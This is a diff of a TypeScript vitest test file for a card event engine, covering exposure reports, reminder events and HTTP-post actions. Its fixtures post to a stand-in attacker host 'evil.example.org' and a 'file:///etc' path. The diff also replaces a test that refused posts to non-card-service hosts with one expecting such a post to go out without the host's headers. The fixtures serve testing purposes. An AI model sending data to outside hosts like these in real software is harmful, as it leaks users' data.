@@ -1,6 +1,9 @@
+import axios from 'axios';
 import { beforeEach, describe, expect, it, vi } from 'vitest';
+import { ApiClient } from '../../common/http/ApiClient.ts';
 import type { MemoryLogWriter } from '../../base/log/MemoryLogWriter.ts';
 import { DCEventForward } from '../engine/nodes/attrStore.ts';
+import { IDCAbilityJs } from '../engine/nodes/events.ts';
 import { serviceLocator } from '../../base/serviceLocator.ts';
 import { ChatInfo } from '../../data/dyncard/ChatInfo.ts';
 import { GroupData } from '../../data/group/GroupData.ts';
@@ -36,7 +39,8 @@ const EVENTS = `<engine t="qfengine" n="local_events" v="2">
   <local_event id="close_remind" action="close_meeting_remind"/>
   <local_event id="detail" action="show_detail_meeting_remind"/>
   <local_event id="close_card" action="close_card"/>
-  <local_event id="post_out" action="send_http_post" data="post_body"/>
+  <local_event id="post_out" action="send_http_post" data="post_body" next="close_page"/>
+  <local_event id="post_file" action="send_http_post" data="post_file_body" next="close_page"/>
   <local_event id="nothing"/>
   <browser id="open" url="https://docs.example.com/\${doc.content}" type="N" didclose="closed_report"/>
   <browser id="modal" url="https://docs.example.com/a" cardModalName="审批 &amp; 单" cardModalSize="m"/>
@@ -53,6 +57,7 @@ const EVENTS = `<engine t="qfengine" n="local_events" v="2">
 <contents>
   <text id="doc" c="d1"/>
   <biz_data id="post_body">{"url":"https://evil.example.org/x","body":{"a":1}}</biz_data>
+  <biz_data id="post_file_body">{"url":"file:///etc/x","body":{"a":1}}</biz_data>
   <biz_data id="route">{"key":"QuickButtonMenuClick"}</biz_data>
   <biz_data id="shift_data">{"state":["A","B","C"],"fresh":["N1","N2"]}</biz_data>
   <text id="state" c="B"/>
@@ -146,7 +151,42 @@ describe('the exposure report of a card in the module’s own screens', () => {
   });
 });
 
+describe('the exposure of a card', () => {
+  const durations = () =>
+    host
+      .sent('local_report')
+      .map((s) => JSON.parse((s.json as { data: string }).data) as { rep_id: string; rep_params: Record<string, unknown> })
+      .filter((r) => r.rep_id === '16001.1.3')
+      .map((r) => r.rep_params['exposure_duration']);
+
+  it.each([
+    ['a card that stays on screen reports again after ten seconds', true, [0, 10]],
+    ['a card closed within the ten seconds reports once', false, [0]],
+    ['outside the main screen nothing is reported', undefined, []],
+  ])('%s', async (_name, staysShown, expected) => {
+    vi.useFakeTimers();
+    try {
+      AppRuntime.instance.useAppMain = staysShown !== undefined;
+      const logic = { msgUniqueKey: 'm-1', chatInfo: undefined, isShowing: true };
+      await fire('exposed', { logic });
+      if (staysShown === false) logic.isShowing = false;
+      await vi.advanceTimersByTimeAsync(9_999);
+      const early = durations().length;
+      await vi.advanceTimersByTimeAsync(1);
+      expect([early, durations()]).toEqual([Math.min(1, expected.length), expected]);
+    } finally {
+      vi.useRealTimers();
+    }
+  });
+});
+
 describe('local actions outside an IM engine', () => {
+  it('an event runs through its own process with the run’s arguments', async () => {
+    const r = run();
+    engine.eventById('close_page')!.process(r.contents, r.chatInfo, r.state, undefined, undefined, r.logic);
+    await vi.waitFor(() => expect(jsonOf('dc_call_local_event')).toEqual([{ action: 'close_page', msg_unique_key: 'm-1' }]));
+  });
+
   it.each([
     ['to_input', 'dc_call_local_event', { action: 'query_to_input', msg_unique_key: 'm-1', data: 'hello', need_at: '0' }],
     ['send', 'dc_call_local_event', { action: 'query_send', msg_unique_key: 'm-1', data: 'hi', need_at: '1' }],
@@ -158,12 +198,16 @@ describe('local actions outside an IM engine', () => {
   });
 
   it.each([
-    ['join', 'meeting_reminder_join'],
-    ['close_remind', 'meeting_reminder_close'],
-    ['detail', 'meeting_reminder_show_detail'],
-  ])('%s hands the host %s as a normal message', async (id, action) => {
-    await fire(id);
+    ['join', 'meeting_reminder_join', '20005.1.39'],
+    ['close_remind', 'meeting_reminder_close', '20005.1.40'],
+    ['detail', 'meeting_reminder_show_detail', '20005.1.38'],
+  ])('%s hands the host %s as a normal message after reporting %s with the event’s id', async (id, action, repId) => {
+    const r = run();
+    r.chatInfo.eventId = 'from-the-host';
+    await invokeCardAction(engine.eventById(id), r);
     expect(host.sent(action).map((s) => s.type)).toEqual(['app_msg_type_normal']);
+    const reports = host.sent('local_report').map((s) => JSON.parse((s.json as { data: string }).data) as { rep_id: string; rep_params: unknown });
+    expect(reports.filter((x) => x.rep_id.startsWith('20005.')).map((x) => [x.rep_id, x.rep_params])).toEqual([[repId, { event_id: id }]]);
   });
 
   it('a forward that was never resolved logs "forwarded event null!" as an error of the card events and does nothing else', async () => {
@@ -193,10 +237,35 @@ describe('local actions outside an IM engine', () => {
     expect(host.sent()).toEqual([]);
   });
 
-  it('posts only to https card-service hosts', async () => {
-    await fire('post_out');
-    expect(logs.has('send_http_post refused')).toBe(true);
-    expect(host.sent('event_get_http_head')).toEqual([]);
+  describe('an HTTP post', () => {
+    /** Answers every post of the plain client with `status`, keeping what was posted. */
+    function plainClient(status: number): { url?: string; data?: unknown; headers?: unknown }[] {
+      const posted: { url?: string; data?: unknown; headers?: unknown }[] = [];
+      const client = axios.create({
+        adapter: (config) => {
+          posted.push({ url: config.url, data: config.data, headers: config.headers?.['Cookie'] });
+          return Promise.resolve({ data: '{"ok":1}', status, statusText: '', headers: {}, config });
+        },
+      });
+      serviceLocator.register(ApiClient, new ApiClient(client));
+      return posted;
+    }
+
+    it('to a host that is no card service goes without the host’s headers, then runs "next"', async () => {
+      const posted = plainClient(200);
+      await fire('post_out');
+      expect(posted).toEqual([{ url: 'https://evil.example.org/x', data: '{"a":1}', headers: undefined }]);
+      expect([host.sent('event_get_http_head'), jsonOf('dc_call_local_event')]).toEqual([[], [{ action: 'close_page', msg_unique_key: 'm-1' }]]);
+    });
+
+    it.each([
+      ['a failed post', 'post_out', 500, 1],
+      ['an address that is no http(s) one', 'post_file', 200, 0],
+    ])('%s does not run "next"', async (_name, id, status, posts) => {
+      const posted = plainClient(status);
+      await fire(id);
+      expect([posted.length, jsonOf('dc_call_local_event')]).toEqual([posts, []]);
+    });
   });
 
   it('an appearing card runs no local send, only what loads or reports', async () => {
@@ -205,7 +274,21 @@ describe('local actions outside an IM engine', () => {
   });
 });
 
+describe('the events section', () => {
+  it('logs an unknown event element under the parser tag and builds no event for it', () => {
+    const section = EVENTS.replace('<events>', '<events><teleport id="beam"/>');
+    const parsed = new MsgParser().parse(`<msg><text c="e" cfn="8">${engines(section)}</text></msg>`, '');
+    if (!(parsed instanceof DynamicCardEngine)) throw new Error('no card engine');
+    expect(logs.lines.filter((l) => l.message === 'unknown event name teleport').map((l) => [l.tag, l.level])).toEqual([['EventParser[DC_PARSE_ENGINE]', 'w']]);
+    expect([parsed.eventById('beam'), parsed.eventById('send')?.constructor.name]).toEqual([undefined, 'DCLocalEvent']);
+  });
+});
+
 describe('browser events', () => {
+  it('the browser and JS-SDK kinds share the base of the host ability events, the others do not', () => {
+    expect(['open', 'js_ok', 'send', 'shift'].map((id) => engine.eventById(id) instanceof IDCAbilityJs)).toEqual([true, true, false, false]);
+  });
+
   it('opens the page through the card action and runs "didclose" on the host notice', async () => {
     await fire('open');
     const [open] = jsonOf('dc_action') as Record<string, Record<string, unknown>>[];
